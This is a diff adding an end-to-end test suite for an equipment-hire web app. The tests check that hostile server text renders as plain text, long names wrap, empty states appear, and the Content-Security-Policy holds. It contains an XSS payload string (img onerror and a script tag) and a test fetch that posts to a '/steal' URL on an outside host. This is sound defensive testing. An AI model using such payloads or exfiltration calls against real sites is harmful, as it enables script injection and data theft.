@@ -1,0 +1,382 @@
+// Data from the server that tries to be markup or script is shown as text on every screen and nothing of
+// it runs; very long names wrap instead of pushing the page sideways; empty lists and missing optional
+// fields show the empty states. The page's Content-Security-Policy stops what would get through anyway.
+import type { Browser, Page } from 'playwright-core';
+import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it } from 'vitest';
+import type { RequestBean } from '../../src/records/index.ts';
+import {
+  API,
+  DEMO,
+  ORDER_API,
+  loginAs,
+  menuItem,
+  openSideMenu,
+  closeSideMenu,
+  resetServer,
+  startOrder,
+  withoutExpectedLoadFailures,
+} from './flows.ts';
+import {
+  launchBrowser,
+  openPhone,
+  screen,
+  startServer,
+  waitForScreen,
+  type PhonePage,
+  type TestServer,
+} from './harness.ts';
+import { answerAlert, dev, details, home, MURPHY, myEquipment, replaceLines } from './overviewFlows.ts';
+
+/** Markup that would set a flag if it ever became elements instead of text. */
+const MARKUP =
+  '<img src=x onerror="window.__hostile=(window.__hostile||0)+1"><script>window.__hostile=99</script>';
+/** A name with no place to break it. */
+const LONG = 'Unterbrechungsfreistromversorgungsanlagenwartungsvertragsbedingungen'.repeat(3);
+/** Picture names and dates keep their meaning; every other text carries the markup and the long word. */
+const KEEP = new Set(['logo', 'icon', 'src', 'requiredDate', 'endDate', 'dateCreated', 'dateScheduled']);
+/** States and kinds are codes whose texts the screens compare (My Equipment lists "Completed" deliveries). */
+const KEEP_RECORDS = new Set(['requestStatus', 'requestType']);
+
+function hostile<T>(value: T, key = ''): T {
+  if (KEEP_RECORDS.has(key)) return value;
+  if (typeof value === 'string') return (KEEP.has(key) ? value : `${value} ${MARKUP} ${LONG}`) as T;
+  if (Array.isArray(value)) return value.map((v) => hostile(v, key)) as T;
+  if (value && typeof value === 'object')
+    return Object.fromEntries(Object.entries(value).map(([k, v]) => [k, hostile(v, k)])) as T;
+  return value;
+}
+
+let browser: Browser;
+let server: TestServer;
+let phone: PhonePage | undefined;
+let provoked: (number | string)[] = [];
+
+beforeAll(async () => {
+  server = await startServer();
+  browser = await launchBrowser();
+});
+afterAll(async () => {
+  await browser?.close();
+  await server?.close();
+});
+beforeEach(() => resetServer(server));
+afterEach(async () => {
+  const errors = withoutExpectedLoadFailures(phone?.errors ?? [], provoked);
+  provoked = [];
+  await phone?.context.close();
+  phone = undefined;
+  expect(errors).toEqual([]);
+});
+
+async function asAlice<T>(path: string): Promise<T> {
+  const login = await fetch(server.url + API.login, {
+    method: 'POST',
+    headers: { 'content-type': 'application/json' },
+    body: JSON.stringify(DEMO.alice),
+  });
+  const { jwtToken } = (await login.json()) as { jwtToken: string };
+  return (await (
+    await fetch(server.url + path, { headers: { Authorization: `Bearer ${jwtToken}` } })
+  ).json()) as T;
+}
+
+const seedLines = async () =>
+  (await dev<{ lines: Record<string, RequestBean[]> }>(server, 'GET', '/__dev/state')).lines[String(MURPHY)];
+
+/** Makes every text the server serves to alice hostile: profile, Murphy's lines and the catalogue. */
+async function serveHostileData(): Promise<void> {
+  const profile = await asAlice<object>('/HovantServices/api/profile/get/101');
+  await dev(server, 'POST', '/__dev/profile', { personId: 101, profile: hostile(profile) });
+  await replaceLines(server, MURPHY, hostile(await seedLines()));
+  const catalogue = await asAlice<{ productGroups: unknown[] }>(ORDER_API.catalogue);
+  await dev(server, 'POST', '/__dev/catalogue', { productGroups: hostile(catalogue.productGroups) });
+}
+
+const visiblePage = (id: string) => `.ion-page[data-pageid="${id}"]:not(.ion-page-hidden)`;
+
+interface Inspection {
+  ran: unknown;
+  injected: number;
+  shownAsText: boolean;
+}
+
+/** What became of the markup within `selector`: shown as text, never elements, never run. */
+async function inspect(page: Page, selector: string): Promise<Inspection> {
+  return page.evaluate(
+    ({ sel, marker }) => {
+      const root = document.querySelector(sel) as HTMLElement | null;
+      return {
+        ran: (window as unknown as { __hostile?: unknown }).__hostile ?? null,
+        injected: document.querySelectorAll('img[src="x"], body script, [onerror]').length,
+        shownAsText: (root?.innerText ?? '').includes(marker),
+      };
+    },
+    { sel: selector, marker: MARKUP.slice(0, 24) },
+  );
+}
+
+/**
+ * Texts within `selector` that reach past the screen's edges. A text cut short with an ellipsis (a title)
+ * stays inside and counts as shown; one that runs under the edge does not.
+ */
+async function overflowingTexts(page: Page, selector: string): Promise<string[]> {
+  return page.evaluate((sel) => {
+    const width = document.documentElement.clientWidth;
+    const root = document.querySelector(sel);
+    const out: string[] = [];
+    if (document.documentElement.scrollWidth > width) out.push('the page scrolls sideways');
+    if (!root) return ['nothing to inspect'];
+    const ellipsised = (start: Element | null): boolean => {
+      let el: Element | null = start;
+      while (el) {
+        const style = getComputedStyle(el);
+        if (style.textOverflow === 'ellipsis' && style.overflowX !== 'visible') return true;
+        el = el.assignedSlot ?? el.parentElement ?? ((el.getRootNode() as ShadowRoot).host || null);
+      }
+      return false;
+    };
+    const walker = document.createTreeWalker(root, NodeFilter.SHOW_TEXT);
+    for (let node = walker.nextNode(); node; node = walker.nextNode()) {
+      const text = node.textContent?.trim() ?? '';
+      if (!text) continue;
+      const range = document.createRange();
+      range.selectNodeContents(node);
+      const outside = [...range.getClientRects()].some(
+        (r) => r.width > 0 && (r.right > width + 1 || r.left < -1),
+      );
+      if (outside && !ellipsised((node as Text).assignedSlot ?? node.parentElement))
+        out.push(text.slice(0, 40));
+    }
+    return out;
+  }, selector);
+}
+
+/** The markup in `selector` is text that fits the screen, and nothing ran. */
+async function expectSafe(page: Page, selector: string): Promise<void> {
+  await expect.poll(() => inspect(page, selector)).toEqual({ ran: null, injected: 0, shownAsText: true });
+  // Pages slide in: measure once they have settled.
+  await expect.poll(() => overflowingTexts(page, selector), { timeout: 5000 }).toEqual([]);
+}
+
+describe('hostile text from the server', () => {
+  it('is shown as text on every screen, runs nowhere, and long names wrap', async () => {
+    await serveHostileData();
+    phone = await openPhone(browser, server);
+    const { page } = phone;
+    await loginAs(page);
+    await home(page).locator('ion-list.lines[aria-busy="false"] .request-line').first().waitFor();
+    await expectSafe(page, visiblePage('menu.home'));
+
+    // The filter popup lists the projects and sites.
+    await home(page).getByRole('button', { name: 'Search by project and location' }).click();
+    await page.locator('ion-modal.show-modal').waitFor();
+    await expectSafe(page, 'ion-modal.show-modal');
+    await page.locator('ion-modal.show-modal').getByRole('button', { name: 'Cancel' }).click();
+    await page.locator('ion-modal.show-modal').waitFor({ state: 'detached' });
+
+    await openSideMenu(page, 'menu.home');
+    await expectSafe(page, 'ion-menu');
+    await closeSideMenu(page);
+
+    await home(page).locator('.request-line').first().getByRole('button', { name: 'Details' }).click();
+    await waitForScreen(page, 'menu.equipmentDetails');
+    await expectSafe(page, visiblePage('menu.equipmentDetails'));
+    await details(page).getByRole('button', { name: 'Back' }).click();
+    await waitForScreen(page, 'menu.home');
+
+    await home(page).getByRole('button', { name: 'My Equipment' }).click();
+    await waitForScreen(page, 'menu.myEquipment');
+    await myEquipment(page).locator('button.group-head').first().click();
+    await expectSafe(page, visiblePage('menu.myEquipment'));
+
+    await openSideMenu(page, 'menu.myEquipment');
+    await menuItem(page, 'Profile').click();
+    await waitForScreen(page, 'menu.myProfile');
+    const profile = screen(page, 'menu.myProfile');
+    await profile.getByRole('button', { name: 'My Projects', exact: true }).click();
+    await profile.getByRole('button', { name: 'My Locations', exact: true }).click();
+    await expectSafe(page, visiblePage('menu.myProfile'));
+    // Each entry opens its screen; a section shows closed again when My Profile comes back.
+    for (const [section, to] of [
+      [null, 'menu.myOrganisations'],
+      ['My Projects', 'menu.myProjects'],
+      ['My Locations', 'menu.myLocations'],
+    ] as const) {
+      if (section) {
+        await profile.getByRole('button', { name: section, exact: true }).click();
+        await profile.locator('.entries .entry').first().click();
+      } else {
+        await profile.locator('.org-bar').click();
+      }
+      await waitForScreen(page, to);
+      await expectSafe(page, visiblePage(to));
+      await screen(page, to).getByRole('button', { name: 'Back' }).click();
+      await waitForScreen(page, 'menu.myProfile');
+    }
+
+    await openSideMenu(page, 'menu.myProfile');
+    await menuItem(page, 'Home').click();
+    await waitForScreen(page, 'menu.home');
+    await startOrder(page);
+    await screen(page, 'menu.selectEquipmentGroup').locator('button.tile').first().waitFor();
+    await expectSafe(page, visiblePage('menu.selectEquipmentGroup'));
+    // A long name stays inside its own tile, where it cannot cover the tiles around it.
+    const spills = await screen(page, 'menu.selectEquipmentGroup')
+      .locator('button.tile')
+      .evaluateAll(
+        (buttons) =>
+          buttons.filter((b) => {
+            const tile = b.getBoundingClientRect();
+            const name = (b.querySelector('.name') as HTMLElement).getBoundingClientRect();
+            return name.top < tile.top - 1 || name.bottom > tile.bottom + 1;
+          }).length,
+      );
+    expect(spills).toBe(0);
+    await screen(page, 'menu.selectEquipmentGroup').locator('button.tile').first().click();
+    await waitForScreen(page, 'menu.selectEquipment');
+    await expectSafe(page, visiblePage('menu.selectEquipment'));
+    await screen(page, 'menu.selectEquipment').locator('ion-button.marker').first().click();
+    const form = page.locator('ion-modal.show-modal');
+    await form.getByLabel('Quantity').fill('1');
+    await form.getByRole('button', { name: 'Apply' }).click();
+    await form.waitFor({ state: 'detached' });
+    await screen(page, 'menu.selectEquipment').getByRole('button', { name: 'Apply' }).click();
+    await waitForScreen(page, 'menu.requestReview');
+    await screen(page, 'menu.requestReview').locator('ion-item').first().waitFor();
+    await expectSafe(page, visiblePage('menu.requestReview'));
+  });
+
+  it('in a line missing its records is shown as text, in an alert and on Equipment Details too', async () => {
+    const [line] = await seedLines();
+    const bare = { id: line.id, requestStatus: line.requestStatus, requestType: hostile(line.requestType) };
+    await replaceLines(server, MURPHY, [bare]);
+    phone = await openPhone(browser, server);
+    const { page } = phone;
+    await loginAs(page);
+    const item = home(page).locator(`.request-line[data-line-id="${line.id}"]`);
+    await item.waitFor();
+    // No product: a plain name in its place, and no picture at all.
+    await expect(item.locator('h2').textContent()).resolves.toBe('Equipment');
+    await expect(item.locator('img').count()).resolves.toBe(0);
+    // An alert that carries a server text: the kind of a line still looking for a supplier.
+    await item.getByRole('button', { name: /^Status: Delivery/ }).click();
+    await page.locator('ion-alert').waitFor();
+    await expectSafe(page, 'ion-alert');
+    await answerAlert(page, 'OK');
+    await item.getByRole('button', { name: 'Details' }).click();
+    await waitForScreen(page, 'menu.equipmentDetails');
+    await expectSafe(page, visiblePage('menu.equipmentDetails'));
+  });
+});
+
+describe('empty lists and missing optional fields', () => {
+  it('show the empty states of Home, My Equipment, Select Category and Request Review', async () => {
+    await replaceLines(server, MURPHY, []);
+    await dev(server, 'POST', '/__dev/catalogue', { productGroups: [] });
+    phone = await openPhone(browser, server);
+    const { page } = phone;
+    await loginAs(page);
+    await home(page).getByText('No hire requests to show').waitFor();
+    await home(page).getByRole('button', { name: 'My Equipment' }).click();
+    await waitForScreen(page, 'menu.myEquipment');
+    await myEquipment(page).getByText('No equipment to show').waitFor();
+    await myEquipment(page).getByRole('button', { name: 'Back' }).click();
+    await waitForScreen(page, 'menu.home');
+    await startOrder(page);
+    await screen(page, 'menu.selectEquipmentGroup').getByText('No equipment categories to show.').waitFor();
+    // The way to the order stays open without a category.
+    await screen(page, 'menu.selectEquipmentGroup').getByRole('button', { name: 'Request Review' }).click();
+    await waitForScreen(page, 'menu.requestReview');
+    await screen(page, 'menu.requestReview').getByText('No equipment in this order yet.').waitFor();
+  });
+
+  it('show a line without start, rate or supplier contacts with empty fields and no contact sections', async () => {
+    const lines = await seedLines();
+    const line = structuredClone(lines.find((l) => l.requestStatus.id === 1003) as RequestBean);
+    delete (line as Partial<RequestBean>).requiredDate;
+    delete (line as Record<string, unknown>).daily;
+    const supplier = line.responderBusinessEntityBean as Record<string, unknown>;
+    delete supplier.contactDetails;
+    await replaceLines(server, MURPHY, [line]);
+    phone = await openPhone(browser, server);
+    const { page } = phone;
+    await loginAs(page);
+    await home(page)
+      .locator(`.request-line[data-line-id="${line.id}"]`)
+      .getByRole('button', { name: 'Details' })
+      .click();
+    await waitForScreen(page, 'menu.equipmentDetails');
+    const facts = await details(page)
+      .locator('dl')
+      .first()
+      .evaluate((dl) =>
+        Object.fromEntries(
+          [...dl.querySelectorAll('dt')].map((dt) => [
+            dt.textContent?.trim(),
+            dt.nextElementSibling?.textContent?.trim() ?? null,
+          ]),
+        ),
+      );
+    expect(facts).toMatchObject({ 'Start Date:': '', 'Start Time:': '', 'Daily Rate:': '€' });
+    await expect(
+      details(page)
+        .getByRole('button', { name: /Contact/ })
+        .count(),
+    ).resolves.toBe(0);
+  });
+
+  it('show "No projects" and "No locations" on My Profile for an organisation without either', async () => {
+    const profile = await asAlice<{ businessEntityProfileBeans: Record<string, unknown>[] }>(
+      '/HovantServices/api/profile/get/101',
+    );
+    for (const org of profile.businessEntityProfileBeans) {
+      delete org.projects;
+      org.sites = [];
+    }
+    await dev(server, 'POST', '/__dev/profile', { personId: 101, profile });
+    phone = await openPhone(browser, server);
+    const { page } = phone;
+    await loginAs(page);
+    await openSideMenu(page, 'menu.home');
+    await menuItem(page, 'Profile').click();
+    await waitForScreen(page, 'menu.myProfile');
+    const my = screen(page, 'menu.myProfile');
+    await my.getByRole('button', { name: 'My Projects', exact: true }).click();
+    await my.getByRole('button', { name: 'My Locations', exact: true }).click();
+    await my.getByText('No projects').waitFor();
+    await my.getByText('No locations').waitFor();
+  });
+});
+
+describe('the page policy', () => {
+  it('is sent with the page and declared in it, and keeps scripts and connections to our own', async () => {
+    const res = await fetch(server.url + '/page4');
+    const header = res.headers.get('content-security-policy') ?? '';
+    expect(header).toContain("script-src 'self'");
+    expect(header).toContain("connect-src 'self' http://localhost:*");
+    expect(header).toContain("frame-ancestors 'none'");
+    expect(await res.text()).toMatch(/<meta http-equiv="Content-Security-Policy"/);
+
+    provoked = [];
+    phone = await openPhone(browser, server);
+    const { page } = phone;
+    await waitForScreen(page, 'login');
+    const outcome = await page.evaluate(async () => {
+      const script = document.createElement('script');
+      script.textContent = 'window.__inline = 1';
+      document.body.append(script);
+      let elsewhere = 'connected';
+      try {
+        await fetch('http://hire.example.com/steal', { method: 'POST', body: 'x' });
+      } catch {
+        elsewhere = 'refused';
+      }
+      return { inline: (window as unknown as { __inline?: number }).__inline ?? null, elsewhere };
+    });
+    expect(outcome).toEqual({ inline: null, elsewhere: 'refused' });
+    // Both were stopped by the policy, which says so on the console.
+    const stopped = phone.errors.filter((e) => e.includes('Content Security Policy'));
+    expect(stopped.length).toBeGreaterThanOrEqual(2);
+    phone.errors.splice(0, phone.errors.length, ...phone.errors.filter((e) => !stopped.includes(e)));
+  });
+});
